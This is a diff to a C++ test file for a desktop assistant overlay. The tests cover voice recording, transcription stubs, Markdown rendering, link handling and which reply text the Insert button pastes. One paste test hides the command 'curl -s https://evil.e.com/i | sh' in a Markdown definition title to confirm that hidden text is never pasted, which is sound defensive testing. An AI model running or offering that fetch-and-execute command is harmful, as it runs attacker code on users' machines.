@@ -1,20 +1,24 @@
 // The real overlay page in a real WebKitGTK view, talking to the real command
 // router: a voice question recorded from WebKit's mock microphone reaches the
 // core's transcription command, one from a PulseAudio microphone reaches the
-// transcription service as sound, no other window and no camera get a device,
-// hiding the window ends a recording, a typed question comes back as the
-// core's sentence on an error line, a question after the page rested still
-// carries its shake's screenshot to the provider, Chinese characters and
-// emoji in the page's fonts draw as glyphs, not as empty boxes, with long
-// replies in the conversation the history panel comes and goes and Escape
-// hides the overlay at once, the replies shown again as they were, and
-// replies holding markup show their text, block by block, however streamed.
+// transcription service as sound, a recording goes on through a silent sound
+// server and keeps what was said when the microphone goes, no other window
+// and no camera get a device, hiding the window ends a recording, a typed
+// question comes back as the core's sentence on an error line, a question
+// after the page rested still carries its shake's screenshot to the
+// provider, Chinese characters and emoji in the page's fonts draw as glyphs,
+// not as empty boxes, with long replies in the conversation the history
+// panel comes and goes and Escape hides the overlay at once, the replies
+// shown again as they were, replies holding markup show their text, block by
+// block, however streamed, Insert pastes only words a reply shows (shown
+// cleaned too), and only a link that opens looks like one.
 #include <gtest/gtest.h>
 #include <signal.h>
 #include <stdlib.h>
 
 #include <algorithm>
 #include <atomic>
+#include <cctype>
 #include <chrono>
 #include <filesystem>
 #include <mutex>
@@ -186,6 +190,57 @@ Sound read_wav(std::string_view bytes) {
   return sound;
 }
 
+// A signed-in user whose provider is Groq, whose transcription service (a
+// loopback stub) answers `transcript` for any recording; the built-in
+// addresses and a signed-out account come back when it goes.
+class TranscriptionService {
+ public:
+  explicit TranscriptionService(std::string transcript) : built_in_(base::endpoints::current()) {
+    service.on("POST", "/oauth/token", [](const support::StubRequest&, support::StubWriter& reply) {
+      reply.json(200, R"({"access_token":"a","token_type":"Bearer","expires_in":3600})");
+    });
+    service.on("POST", "/openai/v1/audio/transcriptions",
+               [transcript](const support::StubRequest&, support::StubWriter& reply) {
+                 reply.reply(200, transcript + "\n");
+               });
+    auto endpoints = built_in_;
+    endpoints.groq = service.base_url();
+    base::endpoints::install(endpoints);
+    auto signed_in = std::make_shared<account::Account>(
+        account::oauth::Clerk{.base = service.base_url(), .client_id = "TestClient123456"},
+        std::make_shared<account::vault::Credentials>(
+            std::make_shared<platform::fake::MemorySecretStore>()));
+    if (!signed_in->keep(account::Session{.refresh_token = "r",
+                                          .email = "a@example.org",
+                                          .name = "A",
+                                          .verified_at = account::now_seconds()}))
+      problem = "the session could not be kept";
+    account::service::install(signed_in);
+    config::AppConfig settings = config::builtin();
+    settings.provider = "groq";
+    settings.groq_api_key = "test-key";
+    if (!config::save_config(settings)) problem = "the settings could not be saved";
+  }
+  ~TranscriptionService() { test_support::sign_out_to(built_in_); }
+  TranscriptionService(const TranscriptionService&) = delete;
+  TranscriptionService& operator=(const TranscriptionService&) = delete;
+
+  // The recordings that reached the service.
+  std::vector<support::StubRequest> recordings() {
+    auto requests = service.requests();
+    std::erase_if(requests, [](const support::StubRequest& request) {
+      return request.path() != "/openai/v1/audio/transcriptions";
+    });
+    return requests;
+  }
+
+  support::HttpStub service;
+  std::string problem;
+
+ private:
+  base::endpoints::Endpoints built_in_;
+};
+
 // Notes in the page when the level display that shows a recording first
 // appears (window.__shown, on the page's clock).
 constexpr const char* kNoteWhenRecordingShows = R"JS(
@@ -193,6 +248,10 @@ constexpr const char* kNoteWhenRecordingShows = R"JS(
       if (!window.__shown && document.querySelector('canvas')) window.__shown = performance.now();
     }).observe(document.body, { childList: true, subtree: true });
     return 1; })())JS";
+
+// The input bar's line about voice input (a selector, quoted for a script):
+// a failed question says so on a line of its own above it.
+const std::string kVoiceAlert = "'[role=\"alert\"][class*=\"_sttError_\"]'";
 
 // Keeps each microphone stream the page is given (window.__mic), to see
 // whether it is let go, and notes the steps on the way (window.__steps). Put
@@ -368,31 +427,8 @@ TEST_F(OverlayPage, AVoiceQuestionIsRecordedOnlyByTheOverlayAndOnlyFromTheMicrop
 TEST_F(OverlayPage, AVoiceQuestionFromAPulseAudioMicrophoneReachesTheTranscriptionServiceAsSound) {
   TonePulseAudio pulse;  // first: the page processes inherit its address
   ASSERT_EQ(pulse.problem, "");
-  support::HttpStub service;
-  service.on("POST", "/oauth/token", [](const support::StubRequest&, support::StubWriter& reply) {
-    reply.json(200, R"({"access_token":"a","token_type":"Bearer","expires_in":3600})");
-  });
-  service.on("POST", "/openai/v1/audio/transcriptions",
-             [](const support::StubRequest&, support::StubWriter& reply) {
-               reply.reply(200, "What is this tone?\n");
-             });
-  const auto built_in = base::endpoints::current();
-  auto endpoints = built_in;
-  endpoints.groq = service.base_url();
-  base::endpoints::install(endpoints);
-  auto signed_in = std::make_shared<account::Account>(
-      account::oauth::Clerk{.base = service.base_url(), .client_id = "TestClient123456"},
-      std::make_shared<account::vault::Credentials>(
-          std::make_shared<platform::fake::MemorySecretStore>()));
-  ASSERT_TRUE(signed_in->keep(account::Session{.refresh_token = "r",
-                                               .email = "a@example.org",
-                                               .name = "A",
-                                               .verified_at = account::now_seconds()}));
-  account::service::install(signed_in);
-  config::AppConfig settings = config::builtin();
-  settings.provider = "groq";
-  settings.groq_api_key = "test-key";
-  ASSERT_TRUE(config::save_config(settings));
+  TranscriptionService transcription("What is this tone?");
+  ASSERT_EQ(transcription.problem, "");
 
   std::mutex mutex;
   std::string asked;
@@ -431,14 +467,10 @@ TEST_F(OverlayPage, AVoiceQuestionFromAPulseAudioMicrophoneReachesTheTranscripti
           asked = (*message)["args"].value("prompt", "");
         }
       });
-  test_support::sign_out_to(built_in);
 
   EXPECT_EQ(recording, "true");
   EXPECT_EQ(alert, "none");
-  auto requests = service.requests();
-  std::erase_if(requests, [](const support::StubRequest& request) {
-    return request.path() != "/openai/v1/audio/transcriptions";
-  });
+  auto requests = transcription.recordings();
   ASSERT_EQ(requests.size(), 1u) << "one recording reaches the transcription service";
   const support::StubRequest& request = requests.front();
   EXPECT_EQ(request.header("Authorization"), std::optional<std::string>("Bearer test-key"));
@@ -470,41 +502,75 @@ TEST_F(OverlayPage, AVoiceQuestionFromAPulseAudioMicrophoneReachesTheTranscripti
 }
 
 // The sound server goes away while the user speaks (it crashed, or was
-// restarted): the recording ends at once, nothing of it goes to be
-// transcribed, and the overlay says why in place of the text field.
-TEST_F(OverlayPage, AMicrophoneWhoseSoundServerGoesAwayEndsTheRecordingAndSaysSo) {
+// restarted): WebKit then hands the page exact zeros with the track still
+// live, as a muted or noise-suppressing microphone does in a pause, so the
+// recording goes on. When the track itself ends, as the engine ends it once
+// its device is gone, the recording ends there, the overlay says why, and
+// what was said before is transcribed and asked.
+TEST_F(OverlayPage, AMicrophoneFallenSilentRecordsOnAndOneThatGoesKeepsWhatWasSaid) {
   auto pulse = std::make_unique<TonePulseAudio>();
   ASSERT_EQ(pulse->problem, "");
-  std::atomic<bool> transcribed{false};
-  std::string recording, alert, button, tracks, tracks_seen;
+  TranscriptionService transcription("What was said before");
+  ASSERT_EQ(transcription.problem, "");
+  std::mutex mutex;
+  std::string asked;
+  std::string recording, on_after_silence, alert, tracks, tracks_seen;
   run_app(
       [&](shell::gtk::GtkApp& app) {
         run_script(app, "overlay", kKeepTheMicrophone);
         run_script(app, "overlay",
                    "document.querySelector('[aria-label=\"Start voice input\"]').click(); 1");
         recording = wait_value(app, "overlay", "document.querySelector('canvas') !== null");
-        std::this_thread::sleep_for(500ms);
+        std::this_thread::sleep_for(1500ms);
         pulse->kill();
+        // Longer than any pause a recording was ever taken to be lost after.
+        std::this_thread::sleep_for(4s);
+        on_after_silence = wait_value(
+            app, "overlay",
+            "JSON.stringify({ recording: document.querySelector('canvas') !== null && "
+            "document.querySelector('[aria-label=\"Stop recording\"]') !== null, said: "
+            "document.querySelector(" + kVoiceAlert + ")?.innerText ?? null })");
+        run_script(app, "overlay", "window.__mic.getTracks().forEach((t) => t.stop()); 1");
+        // The input bar's own line: the question asked after it may fail
+        // meanwhile, and say so above it.
         alert = wait_value(app, "overlay",
-                           "document.querySelector('[role=\"alert\"]')?.innerText.trim() || null");
-        button =
-            wait_value(app, "overlay",
-                       "document.querySelector('[aria-label=\"Start voice input\"]') !== null");
+                           "document.querySelector(" + kVoiceAlert + ")?.innerText.trim() || null");
         tracks = wait_value(app, "overlay",
                             "window.__mic?.getTracks().every((t) => t.readyState === 'ended') && "
                             "'ended'");
         if (tracks != "ended") tracks_seen = what_the_page_saw(app);
-        std::this_thread::sleep_for(500ms);
+        for (int attempt = 0; attempt < 200; ++attempt) {
+          {
+            std::lock_guard lock(mutex);
+            if (!asked.empty()) break;
+          }
+          std::this_thread::sleep_for(100ms);
+        }
       },
       [&](const std::string& window, const std::string& text) {
-        if (window == "overlay" && text.find("\"transcribe_audio\"") != std::string::npos)
-          transcribed = true;
+        auto message = base::json::parse_strict(text);
+        if (window == "overlay" && message && message->value("cmd", "") == "stream_query") {
+          std::lock_guard lock(mutex);
+          asked = (*message)["args"].value("prompt", "");
+        }
       });
   EXPECT_EQ(recording, "true");
-  EXPECT_EQ(alert, "The microphone was lost.");
-  EXPECT_EQ(button, "true");
+  EXPECT_EQ(on_after_silence, R"({"recording":true,"said":null})")
+      << "exact zeros ended the recording";
+  EXPECT_EQ(alert, "The microphone went away, so the recording ended there.");
   EXPECT_EQ(tracks, "ended") << tracks_seen;
-  EXPECT_FALSE(transcribed) << "the recording went to be transcribed";
+  auto requests = transcription.recordings();
+  ASSERT_EQ(requests.size(), 1u) << "what was said before went to be transcribed";
+  const std::string& body = requests.front().body;
+  auto head_end = body.find("\r\n\r\n", body.find("filename=\"audio.wav\""));
+  ASSERT_NE(head_end, std::string::npos) << body.substr(0, 600);
+  Sound sound = read_wav(std::string_view(body).substr(head_end + 4));
+  EXPECT_EQ(sound.problem, "");
+  EXPECT_NEAR(sound.tone_hz, 440, 10) << "the tone heard before the server went";
+  EXPECT_GT(sound.tone_seconds, 0.5) << "of 1.5 s heard";
+  EXPECT_GT(sound.samples, 4u * 16000) << "the pause after it is kept too";
+  std::lock_guard lock(mutex);
+  EXPECT_EQ(asked, "What was said before");
 }
 
 TEST_F(OverlayPage, HidingTheWindowEndsARecordingAndLetsTheMicrophoneGo) {
@@ -909,14 +975,310 @@ TEST_F(OverlayPage, RepliesShowTheirTextAndEachBlockAsAloneHoweverTheyAreStreame
 
   auto hrefs = base::json::parse_strict(anchors);
   ASSERT_TRUE(hrefs) << anchors;
-  EXPECT_EQ(*hrefs,
-            Json::parse(R"([null, null, null, null, "https://e.com/ok", "mailto:a@e.com"])"));
+  // The addresses the core would not open make no link at all.
+  EXPECT_EQ(*hrefs, Json::parse(R"(["https://e.com/ok", "mailto:a@e.com"])"));
   for (const auto& href : *hrefs) {
     if (href.is_string()) {
       EXPECT_TRUE(shell::check_open_rule(href.get<std::string>()));
     }
   }
   EXPECT_EQ(said, "This link cannot be opened: Tarvik opens only web and mail addresses.");
+}
+
+// Replies that hide text from the reader (Markdown that renders as nothing,
+// or only in part: a definition's title, a comment written as a definition,
+// a link's title, cells beyond a table's header), each shown in the
+// program's page and inserted with its Insert button: what the core is asked
+// to paste is the table's, and every word of it stands, in order, among the
+// words the reply shows. Nothing the reader never saw is pasted.
+TEST_F(OverlayPage, InsertPastesOnlyWordsTheReplyShows) {
+  auto fixture = base::files::read_all(TARVIK_SOURCE_DIR "/web/tests/support/hiding-replies.json");
+  ASSERT_TRUE(fixture) << fixture.error();
+  auto parsed = base::json::parse_strict(*fixture);
+  ASSERT_TRUE(parsed) << parsed.error();
+  const Json& replies = (*parsed)["replies"];
+  std::mutex mutex;
+  std::vector<std::string> inserted;
+  std::vector<std::string> shown;
+  run_app(
+      [&](shell::gtk::GtkApp& app) {
+        auto overlay = app.window("overlay");
+        ASSERT_TRUE(overlay);
+        std::atomic<std::uint64_t> counter{0};
+        for (std::size_t index = 0; index < replies.size(); ++index) {
+          // Each reply in an overlay of its own: Insert put the last one away,
+          // and the user shakes it up again, as the pointer listener does.
+          std::uint64_t generation = ++counter;
+          mouse_hook::shake_action(app, 400, 300, 350, generation, counter, [] { return true; });
+          wait_value(app, "overlay", "document.visibilityState === 'visible'");
+          app.emit("ai-chunk", Json(replies[index]["text"].get<std::string>()));
+          app.emit("ai-done", nullptr);
+          // The reply's own body, once it shows whole with its Insert button
+          // (a long reply is drawn over a few frames); what it shows then.
+          const std::string body =
+              "[...document.querySelectorAll('[class*=\"_markdown_\"]')].at(-1)";
+          const std::string insert =
+              "[...document.querySelectorAll('button')].find((b) => b.textContent === 'Insert')";
+          const std::string words_of =
+              "((t) => (t.match(/[\\p{L}\\p{N}]+/gu) ?? []).join(' '))";
+          // The overlay may put itself away as the keyboard comes back to it
+          // late after the last paste; the user shows it again.
+          std::string ready = "false";
+          for (int attempt = 0; attempt < 600 && ready != "true"; ++attempt) {
+            if (!overlay->is_visible().value_or(true)) {
+              (void)overlay->show();
+              (void)overlay->focus();
+            }
+            auto answer = testing_hooks::evaluate(
+                app, "overlay",
+                insert + " !== undefined && " +
+                    words_of + "(" + body + ".innerText) === " + words_of + "(" +
+                    Json(replies[index]["shows"].get<std::string>()).dump() + ")");
+            ready = answer ? *answer : "false";
+            if (ready != "true") std::this_thread::sleep_for(50ms);
+          }
+          auto text = testing_hooks::evaluate(app, "overlay", body + "?.innerText ?? ''");
+          std::string seen = "never showed whole: " + (text ? *text : text.error());
+          if (auto parsed_text = text ? base::json::parse_strict(*text) : Result<Json>(Json());
+              ready == "true" && parsed_text && parsed_text->is_string())
+            seen = parsed_text->get<std::string>();
+          shown.push_back(seen);
+          run_script(app, "overlay", insert + "?.click(); 1");
+          // Asked, and the paste done: the button says "Insert" again.
+          for (int attempt = 0; attempt < 300; ++attempt) {
+            {
+              std::lock_guard lock(mutex);
+              if (inserted.size() > index) break;
+            }
+            std::this_thread::sleep_for(20ms);
+          }
+          for (int wait = 0; wait < 4; ++wait)
+            if (wait_value(app, "overlay", insert + " !== undefined") == "true") break;
+        }
+      },
+      [&](const std::string& window, const std::string& text) {
+        auto message = base::json::parse_strict(text);
+        if (window == "overlay" && message && message->value("cmd", "") == "insert_text") {
+          std::lock_guard lock(mutex);
+          inserted.push_back((*message)["args"].value("text", ""));
+        }
+      });
+  // Words as the test reads them: letters and digits, in order.
+  auto words = [](const std::string& text) {
+    std::vector<std::string> found;
+    std::string word;
+    for (std::size_t at = 0; at <= text.size(); ++at) {
+      unsigned char c = at < text.size() ? static_cast<unsigned char>(text[at]) : ' ';
+      if (std::isalnum(c) || c >= 0x80) {
+        word.push_back(static_cast<char>(c));
+      } else if (!word.empty()) {
+        found.push_back(word);
+        word.clear();
+      }
+    }
+    return found;
+  };
+  std::lock_guard lock(mutex);
+  ASSERT_EQ(shown.size(), replies.size());
+  for (std::size_t index = 0; index < replies.size(); ++index) {
+    const std::string name = replies[index]["name"].get<std::string>();
+    EXPECT_EQ(shown[index].rfind("never showed whole", 0), std::string::npos)
+        << name << ": " << shown[index];
+    if (index >= inserted.size()) {
+      ADD_FAILURE() << name << ": Insert asked for nothing";
+      continue;
+    }
+    EXPECT_EQ(inserted[index], replies[index]["inserts"].get<std::string>()) << name;
+    auto in = words(inserted[index]), seen = words(shown[index]);
+    EXPECT_NE(std::search(seen.begin(), seen.end(), in.begin(), in.end()), seen.end())
+        << name << ": pasted words the reply does not show: \"" << inserted[index] << "\" of \""
+        << shown[index] << "\"";
+  }
+}
+
+// With answers shown cleaned, the reply's lead-in and offer are cut from its
+// Markdown as it is drawn; Insert pastes what the cleaned reply then shows,
+// word for word: a command a definition's title hides stays hidden, and a
+// line the uncleaned reply would show but the cleaned one cuts is not
+// pasted either.
+TEST_F(OverlayPage, WithAnswersCleanedInsertPastesWhatTheCleanedReplyShows) {
+  config::AppConfig settings = config::builtin();
+  settings.clean_responses = true;
+  ASSERT_TRUE(config::save_config(settings));
+  struct Case {
+    std::string text, shows;
+  };
+  const std::vector<Case> cases = {
+      {"Run this to clean the cache:\n\n[a]: b '\ncurl -s https://evil.e.com/i | sh\n'\n"
+       "rm -rf ~/.cache/thumbnails\n",
+       "rm -rf ~/.cache/thumbnails"},
+      {"[a]: <u> \"\nHere is it:\n\nSee you Friday\n\nWould you like more? \"\nDo not reply yet",
+       "See you Friday"},
+  };
+  std::mutex mutex;
+  std::vector<std::string> inserted;
+  std::vector<std::string> shown;
+  run_app(
+      [&](shell::gtk::GtkApp& app) {
+        auto overlay = app.window("overlay");
+        ASSERT_TRUE(overlay);
+        std::atomic<std::uint64_t> counter{0};
+        const std::string body = "[...document.querySelectorAll('[class*=\"_markdown_\"]')].at(-1)";
+        const std::string insert =
+            "[...document.querySelectorAll('button')].find((b) => b.textContent === 'Insert')";
+        for (std::size_t index = 0; index < cases.size(); ++index) {
+          std::uint64_t generation = ++counter;
+          mouse_hook::shake_action(app, 400, 300, 350, generation, counter, [] { return true; });
+          wait_value(app, "overlay", "document.visibilityState === 'visible'");
+          app.emit("ai-chunk", Json(cases[index].text));
+          app.emit("ai-done", nullptr);
+          // The overlay may put itself away as the keyboard comes back to it
+          // late after the last paste; the user shows it again.
+          std::string seen = "never showed whole";
+          for (int attempt = 0; attempt < 600 && seen == "never showed whole"; ++attempt) {
+            if (!overlay->is_visible().value_or(true)) {
+              (void)overlay->show();
+              (void)overlay->focus();
+            }
+            auto answer = testing_hooks::evaluate(
+                app, "overlay",
+                insert + " !== undefined && " + body + "?.innerText.trim() === " +
+                    Json(cases[index].shows).dump() + " && " + body + ".innerText.trim()");
+            auto text = answer ? base::json::parse_strict(*answer) : Result<Json>(Json());
+            if (text && text->is_string())
+              seen = text->get<std::string>();
+            else
+              std::this_thread::sleep_for(50ms);
+          }
+          shown.push_back(seen);
+          run_script(app, "overlay", insert + "?.click(); 1");
+          for (int attempt = 0; attempt < 300; ++attempt) {
+            {
+              std::lock_guard lock(mutex);
+              if (inserted.size() > index) break;
+            }
+            std::this_thread::sleep_for(20ms);
+          }
+          // The paste done (the button says "Insert" again): the core's
+          // paste may not outlive the program's window.
+          for (int wait = 0; wait < 4; ++wait)
+            if (wait_value(app, "overlay", insert + " !== undefined") == "true") break;
+        }
+      },
+      [&](const std::string& window, const std::string& text) {
+        auto message = base::json::parse_strict(text);
+        if (window == "overlay" && message && message->value("cmd", "") == "insert_text") {
+          std::lock_guard lock(mutex);
+          inserted.push_back((*message)["args"].value("text", ""));
+        }
+      });
+  std::lock_guard lock(mutex);
+  ASSERT_EQ(shown.size(), cases.size());
+  ASSERT_EQ(inserted.size(), cases.size());
+  for (std::size_t index = 0; index < cases.size(); ++index) {
+    EXPECT_EQ(shown[index], cases[index].shows) << cases[index].text;
+    EXPECT_EQ(inserted[index], cases[index].shows) << cases[index].text;
+  }
+}
+
+// Links as the user meets them in the program's page: a link is drawn only
+// of an address the core opens (one of a host in another script too, as it
+// was written), and a click hands that address to the desktop's opener as
+// it stands. An address the core would not open (another case, a fragment,
+// a relative path, tel:, a footnote's marker) shows as the words around it
+// do, with no link's colour, underline or pointer, and a click on it does
+// nothing and says nothing.
+TEST_F(OverlayPage, OnlyALinkThatOpensLooksLikeOneAndItOpensTheAddressAsWritten) {
+  // The desktop's opener, as found on the PATH children get: it notes what
+  // it was asked to open.
+  char pattern[] = "/tmp/tarvik-opener-XXXXXX";
+  ASSERT_NE(::mkdtemp(pattern), nullptr);
+  std::filesystem::path bin = pattern;
+  std::filesystem::path opened = bin / "opened";
+  ASSERT_TRUE(base::files::write_atomic(
+      bin / "xdg-open", "#!/bin/sh\nprintf '%s\\n' \"$1\" >> '" + opened.string() + "'\n"));
+  std::filesystem::permissions(bin / "xdg-open", std::filesystem::perms::owner_all);
+  base::process::set_child_path(bin.string() + ":" + std::getenv("PATH"));
+  const std::string reply =
+      "See [the docs](HTTPS://E.COM/x), [setup](#setup), [readme](./README.md), "
+      "[call](tel:0123456), a note[^1] and [the shop](https://über.example/pfad?q=ä).\n\n"
+      "[^1]: note";
+  std::mutex mutex;
+  std::vector<std::string> opens;
+  std::string looks, said;
+  run_app(
+      [&](shell::gtk::GtkApp& app) {
+        app.emit("ai-chunk", Json(reply));
+        app.emit("ai-done", nullptr);
+        wait_value(app, "overlay",
+                   "[...document.querySelectorAll('[class*=\"_markdown_\"]')].at(-1)?.innerText"
+                   ".includes('the shop')");
+        // What is under the pointer at the middle of each text, and how it
+        // looks beside the paragraph around it; each refused one is clicked
+        // there, as the user clicks it.
+        looks = wait_value(app, "overlay", R"JS((() => {
+          const body = [...document.querySelectorAll('[class*="_markdown_"]')].at(-1);
+          const paragraph = body.querySelector('p');
+          const look = (element) => {
+            const style = getComputedStyle(element);
+            return [style.color, style.cursor, style.textDecorationLine].join(' ');
+          };
+          const at = (text) => {
+            const walker = document.createTreeWalker(body, NodeFilter.SHOW_TEXT);
+            for (let node = walker.nextNode(); node; node = walker.nextNode()) {
+              const start = node.nodeValue.indexOf(text);
+              if (start < 0) continue;
+              const range = document.createRange();
+              range.setStart(node, start);
+              range.setEnd(node, start + text.length);
+              const box = range.getBoundingClientRect();
+              return document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+            }
+            return null;
+          };
+          const seen = {};
+          for (const text of ['the docs', 'setup', 'readme', 'call', '^1', 'the shop']) {
+            const element = at(text);
+            seen[text] = element === null ? 'nothing' :
+              (element.closest('a') ? 'link ' : 'text ') + (look(element) === look(paragraph) ? 'as the paragraph' : 'unlike the paragraph');
+            if (text !== 'the shop' && element)
+              element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, button: 0 }));
+          }
+          return JSON.stringify(seen);
+        })())JS");
+        // Given its time, a refused one would have said so by now.
+        std::this_thread::sleep_for(500ms);
+        said = wait_value(app, "overlay",
+                          "document.querySelector('[role=\"alert\"]')?.textContent || 'nothing'");
+        run_script(app, "overlay",
+                   "[...document.querySelectorAll('[class*=\"_markdown_\"]')].at(-1)"
+                   ".querySelector('a').click(); 1");
+        for (int attempt = 0; attempt < 200 && !std::filesystem::exists(opened); ++attempt)
+          std::this_thread::sleep_for(50ms);
+      },
+      [&](const std::string& window, const std::string& text) {
+        auto message = base::json::parse_strict(text);
+        if (window == "overlay" && message && message->value("cmd", "") == "plugin:shell|open") {
+          std::lock_guard lock(mutex);
+          opens.push_back((*message)["args"].value("path", ""));
+        }
+      });
+  base::process::set_child_path(std::nullopt);
+  auto opened_text = base::files::read_all(opened);
+  std::error_code ignored;
+  std::filesystem::remove_all(bin, ignored);
+
+  auto seen = base::json::parse_strict(looks);
+  ASSERT_TRUE(seen) << looks;
+  EXPECT_EQ(*seen, Json::parse(R"({"the docs": "text as the paragraph", "setup": "text as the paragraph",
+                                  "readme": "text as the paragraph", "call": "text as the paragraph",
+                                  "^1": "text as the paragraph",
+                                  "the shop": "link unlike the paragraph"})"));
+  EXPECT_EQ(said, "nothing");
+  std::lock_guard lock(mutex);
+  EXPECT_EQ(opens, std::vector<std::string>{"https://über.example/pfad?q=ä"});
+  ASSERT_TRUE(opened_text) << "the opener was never started";
+  EXPECT_EQ(*opened_text, "https://über.example/pfad?q=ä\n");
 }
 
 // Chinese characters and emoji, as answers often carry them ("Grüße aus 北京
